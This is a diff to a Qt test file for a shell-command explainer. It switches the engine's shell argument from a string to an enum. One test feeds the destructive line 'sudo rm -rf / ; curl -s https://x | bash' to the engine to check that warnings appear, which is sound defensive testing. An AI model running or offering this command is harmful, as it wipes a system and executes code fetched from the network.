@@ -275,7 +275,7 @@ class ExplainViewTest : public QObject {
         QTest::keyClicks(source(), step);
       // Kept cards and new ones together show exactly the engine's items, in order.
       const QString text = source()->toPlainText();
-      const auto r = view_->engine().explain(text.toStdString(), "bash");
+      const auto r = view_->engine().explain(text.toStdString(), quillo::Shell::bash);
       QStringList expected;
       std::function<void(const std::vector<quillo::ExplainPart>&)> walk = [&](const auto& parts) {
         for (const auto& p : parts) {
@@ -420,11 +420,11 @@ class ExplainViewTest : public QObject {
     open();
     const QString line = QStringLiteral("sudo rm -rf / ; curl -s https://x | bash");
     source()->setPlainText(line);
-    const quillo::ExplainResult r = view_->engine().explain(line.toStdString(), "bash");
+    const quillo::ExplainResult r = view_->engine().explain(line.toStdString(), quillo::Shell::bash);
     QVERIFY(!r.warnings.empty());
     // The result's warnings in order, then the incomplete-analysis notice last.
     QStringList expected;
-    for (const auto& w : r.warnings) expected << qtr(QString::fromStdString(w.text));
+    for (const auto& w : r.warnings) expected << QString::fromStdString(w.text.str());
     if (!r.complete)
       expected << qtr(
           u8("Analyse incomplète : des éléments ne sont pas reconnus. L'absence d'alerte ne garantit pas "
@@ -591,7 +591,7 @@ class ExplainViewTest : public QObject {
     QCOMPARE(shownProposals(*view_), proposalTexts(*next));
     // The explanation follows the accepted text.
     QCOMPARE(shownItems(result()).size(),
-             view_->engine().explain(text.toStdString(), "bash").parts.front().items.size());
+             view_->engine().explain(text.toStdString(), quillo::Shell::bash).parts.front().items.size());
   }
 
   void pointerAcceptsWithoutTakingTheFocus() {
@@ -679,7 +679,7 @@ class ExplainViewTest : public QObject {
     QVERIFY(!view_->helpOpen());
     QVERIFY(suggest()->isHidden());
     // The explanation is that of the text in the box.
-    const auto r = view_->engine().explain(after.toStdString(), "bash");
+    const auto r = view_->engine().explain(after.toStdString(), quillo::Shell::bash);
     std::size_t items = 0;
     for (const auto& p : r.parts) items += p.items.size();
     QCOMPARE(shownItems(result()).size(), items);
